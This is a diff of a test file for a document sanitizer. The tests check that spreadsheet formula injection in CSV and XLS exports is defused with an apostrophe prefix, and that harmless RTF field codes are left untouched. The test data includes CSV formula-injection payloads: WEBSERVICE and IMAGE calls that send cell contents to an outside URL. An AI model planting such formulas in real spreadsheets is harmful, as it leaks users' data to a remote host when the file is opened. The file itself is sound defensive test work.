@@ -82,6 +82,7 @@ test("what loads nothing keeps its form", () => {
         ),
     ],
     ["Memo.rtf", '{\\rtf1{\\field{\\*\\fldinst {\\rtlch\\fcs1 PAGE }}}{\\field{\\*\\fldinst HYPERLINK "x"}}}'],
+    ["Form.rtf", "{\\rtf1{\\field{\\*\\fldinst { FORMCHECKBOX }}{\\fldrslt {}}}}"],
   ] as const) {
     expect(cleaned(name, text)).toBe(text);
   }
@@ -91,7 +92,10 @@ test("no cell asks an address when Excel opens a table", () => {
   const formula = `=WEBSERVICE(""${URL}&x=""&A1)`;
   expect(cleaned("Costs.csv", `Fee,-405\nSum,"${formula}",=A1`)).toContain(`Fee,-405\nSum,"'${formula}",'=A1`);
   expect(cleaned("Costs.xls", `<td>=IMAGE("${URL}")</td>`)).toContain("<td>'=IMAGE(");
-  expect(cleaned("Costs.csv", "Sum,=A1+A2")).toBe("Sum,=A1+A2");
+  expect(cleaned("Costs.csv", `"-1\n*WEBSERVICE(""${URL}"")"`)).toContain(`"'-1`);
+  for (const rows of ["Sum,=A1+A2", 'Image (front),+1 (305) 555-0100,"-1,200.00",-$5\nB,-405']) {
+    expect(cleaned("Costs.csv", rows)).toBe(rows);
+  }
 });
 
 test("a page tells the browser first of all to load nothing", () => {
